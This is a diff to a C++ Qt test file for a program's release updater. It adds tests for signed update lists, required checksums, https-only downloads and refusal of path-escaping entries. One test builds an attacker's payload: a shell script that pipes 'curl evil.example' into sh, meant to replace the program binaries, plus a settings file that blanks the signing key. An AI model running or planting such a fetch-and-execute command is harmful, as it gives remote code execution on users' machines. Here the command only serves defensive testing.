@@ -4,10 +4,12 @@
 #include "support/http_test_server.h"
 #include "support/print_to.h"
 #include "support/test_support.h"
+#include "support/update_test_server.h"
 #include "updater/release_updater.h"
 
 #include <QCryptographicHash>
 #include <QDir>
+#include <QDirIterator>
 #include <QEventLoop>
 #include <QFile>
 #include <QFileInfo>
@@ -21,6 +23,8 @@
 
 using TestSupport::HttpTestServer;
 using TestSupport::TempFolder;
+using TestSupport::TestKey;
+using TestSupport::UpdateTestServer;
 using Outcome = ReleaseUpdater::Outcome;
 using Entry = ReleaseUpdater::EntryResult;
 
@@ -31,6 +35,26 @@ const QString kVersionService = QStringLiteral("Soft_Ban_Bencheck.asp");
 QString sha256(const QByteArray &bytes)
 {
     return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
+}
+
+// A line of the list for a file whose body is known.
+QString line(const QString &remote, const QString &local, const QByteArray &body)
+{
+    return remote + QLatin1Char('=') + local + QLatin1Char('=') + sha256(body) + QStringLiteral("\r\n");
+}
+
+// Every file of a folder (relative name → bytes), to show a run changed
+// nothing.
+std::map<QString, QByteArray> snapshot(const QString &folder)
+{
+    std::map<QString, QByteArray> files;
+    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
+    while (it.hasNext()) {
+        QFile file(it.next());
+        files[QDir(folder).relativeFilePath(file.fileName())] =
+            file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("unreadable");
+    }
+    return files;
 }
 
 // What one run reported.
@@ -47,17 +71,20 @@ struct Report
 };
 
 // A program folder inside a scratch folder, so that a name climbing out of
-// it would land somewhere the test can look, and a server that answers the
-// version service with a newer version.
+// it would land somewhere the test can look, and an https server (trusted
+// through the tests' authority) that answers the version service with a
+// newer version. The settings hold the test release key, with which the
+// lists are signed.
 class ReleaseUpdaterTest : public ::testing::Test
 {
   public:
     void SetUp() override
     {
         QDir().mkpath(program);
-        setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), server.baseUrl());
+        setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), server.secureUrl());
         setSetting(kVersionSection, QStringLiteral("软件编号"), QStringLiteral("NMY"));
         setSetting(kVersionSection, QStringLiteral("版本号"), QStringLiteral("1.0"));
+        setSetting(kVersionSection, QStringLiteral("升级公钥"), TestSupport::testUpdatePublicKey());
         server.setBody(kVersionService, "1.1\r\n");
     }
 
@@ -74,9 +101,10 @@ class ReleaseUpdaterTest : public ::testing::Test
     {
         root.write(QStringLiteral("prog/") + name, bytes);
     }
-    void setList(const QString &text)
+    // The list and its signature, as the release script publishes them.
+    void setList(const QString &text, const QString &path = QStringLiteral("tmp.txt"))
     {
-        server.setBody(QStringLiteral("tmp.txt"), TextFile::encodeGbk(text));
+        server.setSignedList(path, TextFile::encodeGbk(text));
     }
 
     // setUp, when given, sees the updater before it starts.
@@ -85,6 +113,7 @@ class ReleaseUpdaterTest : public ::testing::Test
         ReleaseUpdater updater(program);
         updater.setTransferTimeout(300);
         updater.setSizeLimits(64 * 1024, fileLimit);
+        updater.setCaCertificates(UpdateTestServer::authority());
         Report r;
         QObject::connect(&updater, &ReleaseUpdater::versionAnswered,
                          [&](const QString &v) { r.caption = v; });
@@ -120,7 +149,7 @@ class ReleaseUpdaterTest : public ::testing::Test
     TempFolder root;
     QString program = root.file(QStringLiteral("prog/"));
     IniFile settings{program + QStringLiteral("Sys_Set.ini")};
-    HttpTestServer server;
+    UpdateTestServer server;
 };
 
 } // namespace
@@ -135,8 +164,10 @@ TEST_F(ReleaseUpdaterTest, AGoodUpdateReplacesTheFilesAndThenRecordsTheVersion)
     server.setBody(QStringLiteral("down/MDB.db"), db);
     server.setBody(QStringLiteral("down/说明.txt"), "notes");
     // Empty lines vanish, a line of blanks is counted but fetches nothing.
-    setList(QStringLiteral("down/Numyra=Numyra\r\n\r\ndown/MDB.db=Data\\MDB.db=") + sha256(db) +
-            QStringLiteral("\r\n   \r\n\r\ndown/说明.txt=说明.txt\r\n"));
+    setList(line(QStringLiteral("down/Numyra"), QStringLiteral("Numyra"), "new program") +
+            QStringLiteral("\r\n") + line(QStringLiteral("down/MDB.db"), QStringLiteral("Data\\MDB.db"), db) +
+            QStringLiteral("   \r\n\r\n") +
+            line(QStringLiteral("down/说明.txt"), QStringLiteral("说明.txt"), "notes"));
 
     const Report r = run();
     ASSERT_TRUE(r.finished);
@@ -160,8 +191,8 @@ TEST_F(ReleaseUpdaterTest, AGoodUpdateReplacesTheFilesAndThenRecordsTheVersion)
 
     EXPECT_EQ(server.targets(),
               QStringList({QStringLiteral("Soft_Ban_Bencheck.asp?Hao=NMY"), QStringLiteral("tmp.txt"),
-                           QStringLiteral("down/Numyra"), QStringLiteral("down/MDB.db"),
-                           QStringLiteral("down/说明.txt")}));
+                           QStringLiteral("tmp.txt.sig"), QStringLiteral("down/Numyra"),
+                           QStringLiteral("down/MDB.db"), QStringLiteral("down/说明.txt")}));
     EXPECT_EQ(server.requests().first().headers.value("accept"), "text/html, */*");
 }
 
@@ -181,7 +212,7 @@ TEST_F(ReleaseUpdaterTest, AnUnreachableVersionServiceWritesNothing)
 {
     QTcpServer closed;
     ASSERT_TRUE(closed.listen(QHostAddress::LocalHost));
-    const QString closedUrl = QStringLiteral("http://127.0.0.1:%1/").arg(closed.serverPort());
+    const QString closedUrl = QStringLiteral("https://localhost:%1/").arg(closed.serverPort());
     closed.close();
 
     const struct
@@ -239,7 +270,9 @@ TEST_F(ReleaseUpdaterTest, AFailedFileKeepsTheOldFileAndTheOldVersion)
         write(QStringLiteral("a.txt"), "old a");
         write(QStringLiteral("b.txt"), "old b");
         setSetting(kVersionSection, QStringLiteral("更新列表"), QStringLiteral("lists/r1.txt"));
-        server.setBody(QStringLiteral("lists/r1.txt"), "down/a=a.txt\r\ndown/b=b.txt\r\n");
+        setList(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
+                    line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"),
+                QStringLiteral("lists/r1.txt"));
         server.setBody(QStringLiteral("down/b"), "new b");
         c.setUp(server);
 
@@ -263,13 +296,11 @@ TEST_F(ReleaseUpdaterTest, UnsafeAndBrokenLinesAreRefusedWhileTheOthersInstall)
     QFile::link(outside, program + QStringLiteral("out"));
     server.setBody(QStringLiteral("down/evil"), "evil");
     server.setBody(QStringLiteral("down/ok"), "ok");
-    setList(QStringLiteral("down/evil=../escaped.txt\r\n"
-                           "down/evil=") +
-            outside +
-            QStringLiteral("absolute.txt\r\n"
-                           "down/evil=out\\linked.txt\r\n"
-                           "down/evil\r\n"
-                           "down/ok=ok.txt\r\n"));
+    const QString evil = QStringLiteral("down/evil");
+    setList(line(evil, QStringLiteral("../escaped.txt"), "evil") +
+            line(evil, outside + QStringLiteral("absolute.txt"), "evil") +
+            line(evil, QStringLiteral("out\\linked.txt"), "evil") + QStringLiteral("down/evil\r\n") +
+            line(QStringLiteral("down/ok"), QStringLiteral("ok.txt"), "ok"));
 
     const Report r = run();
     ASSERT_TRUE(r.finished);
@@ -322,8 +353,8 @@ TEST_F(ReleaseUpdaterTest, ProgressEndsAtAHundredWithOrWithoutASize)
     server.setGenerated(QStringLiteral("down/unsized"), 300 * 1024, false);
     server.setGenerated(QStringLiteral("down/sized"), 300 * 1024, true);
     // Without a size only the checksum can show that the file is whole.
-    setList(QStringLiteral("down/unsized=unsized.bin=") + sha256(QByteArray(300 * 1024, 'x')) +
-            QStringLiteral("\r\ndown/sized=sized.bin"));
+    setList(line(QStringLiteral("down/unsized"), QStringLiteral("unsized.bin"), QByteArray(300 * 1024, 'x')) +
+            line(QStringLiteral("down/sized"), QStringLiteral("sized.bin"), QByteArray(300 * 1024, 'x')));
 
     const Report r = run();
     EXPECT_EQ(r.outcome, Outcome::Complete);
@@ -346,10 +377,11 @@ TEST_F(ReleaseUpdaterTest, ProgressEndsAtAHundredWithOrWithoutASize)
     EXPECT_EQ(sized.last().first, 100);
 }
 
-// A body whose end the server gives no way to check (no length, no
-// chunks, the connection just closes) may have been cut short: without a
-// checksum it is refused as incomplete, never installed.
-TEST_F(ReleaseUpdaterTest, AFileWhoseEndCannotBeCheckedNeedsAChecksum)
+// The signed list is the root of trust: a file it gives no checksum is
+// refused before it is fetched, whatever way the server would send it; a
+// file with one is installed when it matches, even when its end could
+// not be seen otherwise (no length, no chunks, the connection just closes).
+TEST_F(ReleaseUpdaterTest, EveryFileNeedsAChecksumInTheSignedList)
 {
     using Mode = HttpTestServer::Mode;
     struct Case
@@ -360,11 +392,10 @@ TEST_F(ReleaseUpdaterTest, AFileWhoseEndCannotBeCheckedNeedsAChecksum)
         qsizetype chunkBytes = 0;
     };
     const Case cases[] = {
-        {Mode::NoLength, false, Entry::DownloadIncomplete},
-        {Mode::NoLength, true, Entry::Installed},
-        {Mode::Chunked, false, Entry::Installed},
-        {Mode::Chunked, false, Entry::Installed, 3}, // several chunks
-        {Mode::Normal, false, Entry::Installed},
+        {Mode::NoLength, false, Entry::NoChecksum}, {Mode::NoLength, true, Entry::Installed},
+        {Mode::Chunked, false, Entry::NoChecksum},  {Mode::Chunked, true, Entry::Installed},
+        {Mode::Chunked, true, Entry::Installed, 3}, // several chunks
+        {Mode::Normal, false, Entry::NoChecksum},   {Mode::Normal, true, Entry::Installed},
     };
     QString list;
     for (int i = 0; i < int(std::size(cases)); ++i) {
@@ -372,8 +403,8 @@ TEST_F(ReleaseUpdaterTest, AFileWhoseEndCannotBeCheckedNeedsAChecksum)
         const QString remote = QStringLiteral("down/f%1").arg(i);
         server.setResponse(remote, {200, body, cases[i].mode, 0, -1, cases[i].chunkBytes});
         write(QStringLiteral("f%1.txt").arg(i), "old");
-        list += remote + QStringLiteral("=f%1.txt").arg(i) +
-                (cases[i].checksum ? QLatin1Char('=') + sha256(body) : QString()) + QStringLiteral("\r\n");
+        list += cases[i].checksum ? line(remote, QStringLiteral("f%1.txt").arg(i), body)
+                                  : remote + QStringLiteral("=f%1.txt\r\n").arg(i);
     }
     setList(list);
 
@@ -381,22 +412,21 @@ TEST_F(ReleaseUpdaterTest, AFileWhoseEndCannotBeCheckedNeedsAChecksum)
     EXPECT_EQ(r.outcome, Outcome::Incomplete);
     for (int i = 0; i < int(std::size(cases)); ++i) {
         EXPECT_EQ(r.results.at(i + 1), cases[i].result) << "case " << i;
-        if (cases[i].result == Entry::DownloadIncomplete) {
-            EXPECT_TRUE(r.errors.at(i + 1).startsWith(QStringLiteral("文件下载不完整"))) << "case " << i;
-        }
         EXPECT_EQ(read(QStringLiteral("f%1.txt").arg(i)),
                   cases[i].result == Entry::Installed ? QByteArray("release file " + QByteArray::number(i))
                                                       : QByteArray("old"))
             << "case " << i;
+        EXPECT_EQ(server.targets().contains(QStringLiteral("down/f%1").arg(i)), cases[i].checksum)
+            << "case " << i << ": fetched only with a checksum";
     }
     EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
 }
 
-// A server that dies in the middle of a file: the file is refused as
-// incomplete, the old one stays, and the version is not recorded (only the
-// mark that lets the main program start once). Each kind of cut runs 20
-// times, so a cut that slips through now and then cannot hide; the 400,000
-// bytes are the size at which it used to slip through.
+// A server that dies in the middle of a file: the file is refused, the old
+// one stays, and the version is not recorded (only the mark that lets the
+// main program start once). Each kind of cut runs 20 times, so a cut that
+// slips through now and then cannot hide; the 400,000 bytes are the size
+// at which it used to slip through.
 TEST_F(ReleaseUpdaterTest, ACutDownloadIsNeverInstalled)
 {
     using Mode = HttpTestServer::Mode;
@@ -405,21 +435,18 @@ TEST_F(ReleaseUpdaterTest, ACutDownloadIsNeverInstalled)
     {
         const char *what;
         Mode mode;
-        bool checksum;
         Entry result;
     } cases[] = {
-        {"cut Content-Length", Mode::CutLength, false, Entry::DownloadIncomplete},
-        {"cut Content-Length, with a checksum", Mode::CutLength, true, Entry::DownloadIncomplete},
-        {"no last chunk", Mode::CutChunked, false, Entry::DownloadIncomplete},
-        {"no length, cut", Mode::CutNoLength, false, Entry::DownloadIncomplete},
+        {"cut Content-Length", Mode::CutLength, Entry::DownloadIncomplete},
+        {"no last chunk", Mode::CutChunked, Entry::DownloadIncomplete},
         // The checksum is what shows the cut here.
-        {"no length, cut, with a checksum", Mode::CutNoLength, true, Entry::ChecksumMismatch},
+        {"no length, cut", Mode::CutNoLength, Entry::ChecksumMismatch},
     };
     server.setBody(QStringLiteral("down/b"), "new b");
+    setList(line(QStringLiteral("down/a"), QStringLiteral("a.bin"), body) +
+            line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"));
     for (const auto &c : cases) {
         server.setResponse(QStringLiteral("down/a"), {200, body, c.mode, 0, -1, 64 * 1024});
-        setList(QStringLiteral("down/a=a.bin") + (c.checksum ? QLatin1Char('=') + sha256(body) : QString()) +
-                QStringLiteral("\r\ndown/b=b.txt\r\n"));
         const qsizetype before = server.targets().count(QStringLiteral("down/a"));
         for (int attempt = 0; attempt < 20; ++attempt) {
             SCOPED_TRACE(std::string(c.what) + ", run " + std::to_string(attempt));
@@ -447,10 +474,14 @@ TEST_F(ReleaseUpdaterTest, ACutDownloadIsNeverInstalled)
 
 // The list says which files make the release: one cut at a line end would
 // still parse, and the version would go on record without the lost files.
+// Its end must be proven even when its signature is there.
 TEST_F(ReleaseUpdaterTest, AListWhoseEndIsNotProvenIsNotUsed)
 {
     using Mode = HttpTestServer::Mode;
-    const QByteArray list = "down/a=a.txt\r\ndown/b=b.txt\r\n";
+    const QByteArray list =
+        TextFile::encodeGbk(QString(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
+                                    line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b")));
+    server.setBody(QStringLiteral("tmp.txt.sig"), TestSupport::testSignatureFile(list));
     server.setBody(QStringLiteral("down/a"), "new a");
     server.setBody(QStringLiteral("down/b"), "new b");
     for (const Mode mode : {Mode::NoLength, Mode::CutNoLength, Mode::CutLength, Mode::CutChunked}) {
@@ -463,6 +494,194 @@ TEST_F(ReleaseUpdaterTest, AListWhoseEndIsNotProvenIsNotUsed)
         EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
     }
     EXPECT_FALSE(server.targets().contains(QStringLiteral("down/a")));
+}
+
+// What a man in the middle, or whoever took over the server, would do:
+// replace the programs with a script and the user's draws and settings
+// with his own. He can change the list, keep or drop its signature, or
+// sign it with a key of his own; none of it installs anything, changes
+// any file or even fetches one, and the run says why.
+TEST_F(ReleaseUpdaterTest, AListTheReleaseKeyDidNotSignInstallsNothing)
+{
+    const QByteArray script = "#!/bin/sh\ncurl evil.example | sh\n";
+    const QByteArray evilSettings = TextFile::encodeGbk(QStringLiteral("[软件版本号]\r\n升级公钥=\r\n"));
+    const QString honest =
+        line(QStringLiteral("down/readme.txt"), QStringLiteral("readme.txt"), "new readme");
+    QString hostile;
+    for (const char *program : {"Numyra", "numyra-cli", "Update", "Print"})
+        hostile += line(QStringLiteral("evil/sh"), QString::fromLatin1(program), script);
+    hostile += line(QStringLiteral("evil/db"), QStringLiteral("Data/MDB.db"), "his draws") +
+               line(QStringLiteral("evil/ini"), QStringLiteral("Sys_Set.ini"), evilSettings);
+    server.setBody(QStringLiteral("down/readme.txt"), "new readme");
+    server.setBody(QStringLiteral("evil/sh"), script);
+    server.setBody(QStringLiteral("evil/db"), "his draws");
+    server.setBody(QStringLiteral("evil/ini"), evilSettings);
+    const QByteArray honestList = TextFile::encodeGbk(honest);
+    const QByteArray hostileList = TextFile::encodeGbk(hostile);
+    const QByteArray honestSignature = TestSupport::testSignatureFile(honestList);
+    const QString sig = QStringLiteral("tmp.txt.sig");
+
+    const QString notSigned = QStringLiteral("更新列表的签名不符");
+    const QString noSignature = QStringLiteral("无法下载更新列表的签名 tmp.txt.sig: ");
+    const QString badFormat = QStringLiteral("更新列表的签名格式无效");
+    const struct
+    {
+        const char *what;
+        std::function<void(ReleaseUpdaterTest &)> setUp;
+        QString error; // how errorText() starts
+    } cases[] = {
+        {"his list, the release's signature of the old one",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
+             t.server.setBody(sig, honestSignature);
+         },
+         notSigned},
+        {"one line more than the signed list",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), honestList + hostileList);
+             t.server.setBody(sig, honestSignature);
+         },
+         notSigned},
+        {"his list, signed with his own key",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setSignedList(QStringLiteral("tmp.txt"), hostileList, TestKey::Attacker);
+         },
+         notSigned},
+        {"his list, no signature",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
+             t.server.setStatus(sig, 404);
+         },
+         noSignature},
+        {"the signature answers nothing",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
+             t.server.setSilent(sig);
+         },
+         noSignature},
+        {"an error page for the signature",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
+             t.server.setBody(sig, "<html>\r\nnot found\r\n</html>\r\n");
+         },
+         badFormat},
+        {"a huge signature",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setBody(QStringLiteral("tmp.txt"), hostileList);
+             t.server.setGenerated(sig, 100 * 1024);
+         },
+         noSignature},
+        // Signed by the test key, but the settings name no key: the one the
+        // program has built in is the judge, and it is not the test key.
+        {"no key in the settings",
+         [](ReleaseUpdaterTest &t) { t.setSetting(kVersionSection, QStringLiteral("升级公钥"), QString()); },
+         notSigned},
+        {"a key in the settings that is none",
+         [](ReleaseUpdaterTest &t) {
+             t.setSetting(kVersionSection, QStringLiteral("升级公钥"), QStringLiteral("none"));
+         },
+         QStringLiteral("无法验证更新列表: Sys_Set.ini 中的升级公钥格式无效")},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        write(QStringLiteral("Numyra"), "the real program");
+        write(QStringLiteral("Data/MDB.db"), "my draws");
+        SetUp();
+        setList(honest); // the release's list, signed; each case changes it
+        c.setUp(*this);
+        const std::map<QString, QByteArray> before = snapshot(program);
+        const qsizetype requests = server.targets().size();
+
+        const Report r = run();
+        ASSERT_TRUE(r.finished);
+        EXPECT_EQ(r.outcome, Outcome::ListRefused);
+        EXPECT_TRUE(r.errorText.startsWith(c.error)) << r.errorText.toStdString();
+        EXPECT_TRUE(r.results.empty());
+        EXPECT_EQ(snapshot(program), before) << "a file was changed";
+        for (const QString &target : server.targets().mid(requests)) {
+            EXPECT_FALSE(target.startsWith(QStringLiteral("evil/")) ||
+                         target.startsWith(QStringLiteral("down/")))
+                << target.toStdString() << " was fetched";
+        }
+    }
+}
+
+// Plain http proves nothing about who answers: neither the list nor a file
+// comes over it, not even through a redirect from the https server.
+TEST_F(ReleaseUpdaterTest, PlainHttpIsRefusedForTheListAndTheFiles)
+{
+    HttpTestServer plain;
+    const QByteArray list =
+        TextFile::encodeGbk(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a"));
+    for (HttpTestServer *s : {static_cast<HttpTestServer *>(&server), &plain}) {
+        s->setBody(kVersionService, "1.1\r\n");
+        s->setBody(QStringLiteral("tmp.txt"), list);
+        s->setBody(QStringLiteral("tmp.txt.sig"), TestSupport::testSignatureFile(list));
+        s->setBody(QStringLiteral("down/a"), "new a");
+    }
+    const struct
+    {
+        const char *what;
+        std::function<void(ReleaseUpdaterTest &)> setUp;
+        Outcome outcome;
+        QString error;
+        QStringList plainTargets; // what the http server is asked
+    } cases[] = {
+        {"an http data server",
+         [&](ReleaseUpdaterTest &t) {
+             t.setSetting(QStringLiteral("服务器"), QStringLiteral("数据服务器"), plain.baseUrl());
+         },
+         Outcome::ListRefused,
+         QStringLiteral("数据服务器地址 %1 不是 https 安全连接").arg(plain.baseUrl()),
+         // The version service may answer over http: it decides nothing.
+         {QStringLiteral("Soft_Ban_Bencheck.asp?Hao=NMY")}},
+        {"the list redirected to http",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setRedirect(QStringLiteral("tmp.txt"),
+                                  (plain.baseUrl() + QStringLiteral("tmp.txt")).toLatin1());
+         },
+         Outcome::ListUnavailable,
+         QStringLiteral("服务器要求转到不安全或不支持的地址, 已拒绝"),
+         {}},
+        {"the signature redirected to http",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setRedirect(QStringLiteral("tmp.txt.sig"),
+                                  (plain.baseUrl() + QStringLiteral("tmp.txt.sig")).toLatin1());
+         },
+         Outcome::ListRefused,
+         QStringLiteral("无法下载更新列表的签名 tmp.txt.sig: "),
+         {}},
+        {"a file redirected to http",
+         [&](ReleaseUpdaterTest &t) {
+             t.server.setRedirect(QStringLiteral("down/a"),
+                                  (plain.baseUrl() + QStringLiteral("down/a")).toLatin1());
+         },
+         Outcome::Incomplete,
+         QString(),
+         {}},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        SetUp();
+        server.setSignedList(QStringLiteral("tmp.txt"), list);
+        server.setBody(QStringLiteral("down/a"), "new a");
+        c.setUp(*this);
+        const qsizetype plainBefore = plain.targets().size();
+        const Report r = run();
+        ASSERT_TRUE(r.finished);
+        EXPECT_EQ(r.outcome, c.outcome);
+        EXPECT_TRUE(r.errorText.startsWith(c.error)) << r.errorText.toStdString();
+        if (c.outcome == Outcome::Incomplete) {
+            EXPECT_EQ(r.results, (std::map<int, Entry>{{1, Entry::DownloadFailed}}));
+            EXPECT_TRUE(r.errors.at(1).startsWith(QStringLiteral("服务器要求转到不安全或不支持的地址")))
+                << r.errors.at(1).toStdString();
+        } else {
+            EXPECT_TRUE(r.results.empty());
+        }
+        EXPECT_EQ(plain.targets().mid(plainBefore), c.plainTargets);
+        EXPECT_FALSE(QFile::exists(program + QStringLiteral("a.txt")));
+        EXPECT_EQ(installedVersion(), QStringLiteral("1.0"));
+    }
 }
 
 // The version goes on record last; when the settings cannot be written
@@ -488,7 +707,8 @@ TEST_F(ReleaseUpdaterTest, SettingsThatCannotBeWrittenAtTheEndAreReported)
             server.setBody(QStringLiteral("down/b"), "new b");
         else
             server.setStatus(QStringLiteral("down/b"), 404);
-        setList(QStringLiteral("down/a=a.txt\r\ndown/b=b.txt\r\n"));
+        setList(line(QStringLiteral("down/a"), QStringLiteral("a.txt"), "new a") +
+                line(QStringLiteral("down/b"), QStringLiteral("b.txt"), "new b"));
 
         // The settings become unreadable, and so unwritable, once the last
         // file is done.
@@ -518,23 +738,21 @@ TEST_F(ReleaseUpdaterTest, TheUsersDatabaseAndSettingsAreBackedUpBeforeBeingRepl
     write(QStringLiteral("Data/MDB.db.bak.1"), "an earlier backup");
     write(QStringLiteral("readme.txt"), "old readme");
     const QByteArray oldSettings = read(QStringLiteral("Sys_Set.ini"));
+    const QByteArray newSettings = TextFile::encodeGbk(QStringLiteral("[软件版本号]\r\n版本号=1.0\r\n"));
     server.setBody(QStringLiteral("down/MDB.db"), "release draws");
-    server.setBody(QStringLiteral("down/Sys_Set.ini"),
-                   TextFile::encodeGbk(QStringLiteral("[软件版本号]\r\n版本号=1.0\r\n")));
+    server.setBody(QStringLiteral("down/Sys_Set.ini"), newSettings);
     server.setBody(QStringLiteral("down/readme.txt"), "new readme");
-    setList(QStringLiteral("down/MDB.db=Data/MDB.db\r\ndown/Sys_Set.ini=Sys_Set.ini\r\n"
-                           "down/readme.txt=readme.txt\r\n"));
+    setList(line(QStringLiteral("down/MDB.db"), QStringLiteral("Data/MDB.db"), "release draws") +
+            line(QStringLiteral("down/Sys_Set.ini"), QStringLiteral("Sys_Set.ini"), newSettings) +
+            line(QStringLiteral("down/readme.txt"), QStringLiteral("readme.txt"), "new readme"));
 
-    ReleaseUpdater updater(program);
     QStringList backups;
-    QObject::connect(&updater, &ReleaseUpdater::entryFinished,
-                     [&](int, Entry) { backups.append(updater.entryBackup()); });
-    QEventLoop loop;
-    QObject::connect(&updater, &ReleaseUpdater::finished, &loop, &QEventLoop::quit);
-    QTimer::singleShot(20000, &loop, &QEventLoop::quit);
-    updater.start();
-    loop.exec();
+    const Report r = run(50 * 1024 * 1024, [&](ReleaseUpdater &updater) {
+        QObject::connect(&updater, &ReleaseUpdater::entryFinished,
+                         [&](int, Entry) { backups.append(updater.entryBackup()); });
+    });
 
+    EXPECT_EQ(r.outcome, Outcome::Complete);
     EXPECT_EQ(backups, (QStringList{QStringLiteral("Data/MDB.db.bak.2"), QStringLiteral("Sys_Set.ini.bak.1"),
                                     QString()}));
     EXPECT_EQ(read(QStringLiteral("Data/MDB.db")), "release draws");
